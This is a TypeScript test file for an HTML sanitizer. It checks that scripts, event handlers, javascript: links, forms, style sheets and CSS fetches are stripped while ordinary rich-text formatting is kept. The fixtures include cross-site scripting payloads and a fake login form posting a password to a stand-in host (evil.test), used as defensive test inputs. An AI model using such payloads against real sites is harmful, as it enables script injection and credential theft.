// @vitest-environment jsdom
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { englishResultDialogs } from '@/texts/en/dialogs';
import { sanitizeHtml } from './sanitize';

describe('sanitizeHtml', () => {
  it.each([
    ['scripts', '<p>Hi</p><script>alert(1)</script>', '<p>Hi</p>'],
    ['event handlers', '<img src="a.png" onerror="alert(1)">', '<img src="a.png">'],
    ['javascript: links', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['inline frames', '<iframe src="https://evil.test"></iframe>ok', 'ok'],
    ['svg script payloads', '<svg><script>alert(1)</script></svg>', '<svg></svg>'],
  ])('removes %s', (_kind, dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  it('keeps ordinary markup, styles and safe links', () => {
    const html = '<h2 style="color: red;">News</h2><p><b>Bold</b> <a href="https://agency.test/a">link</a> <a href="mailto:a@b.test">mail</a></p>';
    expect(sanitizeHtml(html)).toBe(html);
  });

  it.each([
    ['_blank', '<a href="https://a.test" target="_blank">x</a>', '<a href="https://a.test" target="_blank" rel="noopener noreferrer">x</a>'],
    ['a named window', '<a href="https://a.test" target="other" rel="opener">x</a>', '<a href="https://a.test" target="other" rel="noopener noreferrer">x</a>'],
    ['_self', '<a href="https://a.test" target="_self">x</a>', '<a href="https://a.test" target="_self">x</a>'],
  ])('keeps the target %s and isolates links to other windows', (_target, dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  it.each([
    ['', ''],
    [null, ''],
    [undefined, ''],
  ])('gives the empty text for %j', (value, expected) => {
    expect(sanitizeHtml(value as unknown as string)).toBe(expected);
  });
});

describe('sanitizeHtml with an element allow-list', () => {
  it('keeps only the listed elements (their text stays) and still removes handlers', () => {
    const dirty = '<div style="color: red">Hi <b>you</b><form><input value="x">Go</form><img src="a.png" onerror="alert(1)"></div>';
    expect(sanitizeHtml(dirty, { allowedTags: ['div', 'b', 'img'] })).toBe(
      '<div style="color: red;">Hi <b>you</b>Go<img src="a.png"></div>',
    );
  });
});

/**
 * What a piece of markup does to the page around it: the style sheets in
 * force, how the text beside it and the app's root are drawn, and what inside
 * it could post a form, leave its place or load from elsewhere.
 */
function footprint(box: HTMLElement) {
  const outside = document.getElementById('outside') as HTMLElement;
  const app = document.getElementById('app') as HTMLElement;
  const inside = [...box.querySelectorAll<HTMLElement>('*')];
  return {
    styleSheets: document.styleSheets.length,
    outsideColor: getComputedStyle(outside).color,
    appDisplay: getComputedStyle(app).display,
    controls: box.querySelectorAll('form, input, button, select, textarea, option, link, style').length,
    placed: inside.filter((element) => {
      const style = getComputedStyle(element);
      return !['', 'static'].includes(style.position) || !['', 'auto'].includes(style.zIndex) || style.transform !== '' && style.transform !== 'none' || style.display === 'none';
    }).length,
    fetches: inside.filter((element) => /url\(|image-set\(|@import|\\/i.test(element.getAttribute('style') ?? '')).length,
  };
}

describe('sanitizeHtml against hostile rich text', () => {
  const hostile: [string, string, string][] = [
    [
      'a box pinned over the whole app',
      '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Session expired</div>',
      '<div style="background-color: rgb(255, 255, 255);">Session expired</div>',
    ],
    [
      'a form posting a password elsewhere',
      '<form action="https://evil.test/steal" method="post"><p>Sign in</p><input type="password" name="p"><button type="submit">Continue</button></form>',
      '<p>Sign in</p>Continue',
    ],
    ['a style sheet after some text', 'x<style>#outside{color:rgb(255, 0, 0)}</style>', 'x'],
    ['a style sheet inside svg', '<svg><style>#app{display:none}</style></svg>', '<svg></svg>'],
    ['a remote style sheet', 'x<style>@import url(https://evil.test/a.css);</style>', 'x'],
    ['a linked style sheet', 'x<link rel="stylesheet" href="https://evil.test/a.css">', 'x'],
    ['CSS that fetches', '<p style="background:url(https://evil.test/t.png)">hi</p>', '<p style="background-color: transparent;">hi</p>'],
    ['an image set that fetches', '<p style="color: blue; background-image: image-set(\'https://evil.test/t.png\' 1x)">hi</p>', '<p style="color: blue;">hi</p>'],
    ['an escaped url', '<p style="background-image: u\\72l(https://evil.test/t.png)">hi</p>', '<p>hi</p>'],
    [
      'moves out of the box',
      '<p style="color: red; position: absolute; top: 0; left: 0; margin-top: -400px; transform: translateY(-100vh)">hi</p>',
      '<p style="color: red;">hi</p>',
    ],
    ['a hidden outer element', '<div style="display:none">secret</div>', '<div>secret</div>'],
    ['choices and text areas', '<select name="s"><option>One</option></select><textarea>Note</textarea>', 'OneNote'],
  ];

  let box: HTMLElement;
  beforeEach(() => {
    document.body.innerHTML = '<main id="app"><p id="outside">Outside</p><section id="box"></section></main>';
    box = document.getElementById('box') as HTMLElement;
  });
  afterEach(() => {
    document.body.innerHTML = '';
  });

  it.each([...hostile, ['sizes on a paragraph', '<p style="width: 100vw; height: 100vh; color: red">x</p>', '<p style="color: red;">x</p>']])('keeps only the harmless part of %s', (_kind, dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  it.each(hostile)('renders %s without changing anything outside its box', (_kind, dirty) => {
    const untouched = footprint(box);
    box.innerHTML = dirty;
    // The check sees what the raw markup does.
    expect(footprint(box)).not.toEqual(untouched);
    box.innerHTML = sanitizeHtml(dirty);
    expect(footprint(box)).toEqual(untouched);
  });

  it("shows the dictionary's button as its text and its icon in place", () => {
    const markup = (key: string) => {
      const html = englishResultDialogs[key]?.INNER_HTML;
      return sanitizeHtml(typeof html === 'string' ? html : '');
    };
    expect(markup('STATUS_UPDATED_RESULT_DIALOG_WITH_NO_EMAIL_TEMPLATE')).toContain('to this status? Add email</h5>');
    expect(markup('VIDEO_UPLOADE_RESULT_DIALOG')).toContain('manually click Refresh (<i class="material-icons">refresh</i>');
  });
});

describe('sanitizeHtml keeps the formatting of rich text', () => {
  it.each([
    ['bold, italics, underline and strike', '<p><b>B</b> <strong>S</strong> <i>I</i> <em>E</em> <u>U</u> <s>X</s></p>'],
    ['the day-hours list', '<ul class="mt-0 mb-2"><li>Monday: From 09:00 To 17:00 Notes: Late</li></ul>'],
    ['ordered lists with their style', '<ol style="list-style-type: lower-alpha; padding-left: 20px;"><li>a</li></ol>'],
    ["the editor's colour and alignment", '<p style="color: rgb(230, 0, 0); background-color: rgb(255, 255, 0); text-align: center;">Red</p><p class="ql-align-right ql-indent-1">R</p>'],
    ['font weight, style, size, decoration and line height', '<span style="font-weight: bold; font-style: italic; font-size: 18px; text-decoration: underline; line-height: 1.5;">x</span>'],
    ['margins and paddings', '<p style="margin: 0px 0px 8px; padding: 4px;">x</p>'],
    ['links', '<a href="https://agency.test/a">a</a> <a href="mailto:a@b.test">m</a> <a href="tel:+15550100">t</a>'],
    ['images with their size', '<img src="https://media.test/a.png" alt="A" style="width: 120px; height: 80px;">'],
  ])('keeps %s', (_kind, html) => {
    expect(sanitizeHtml(html)).toBe(html);
  });
});
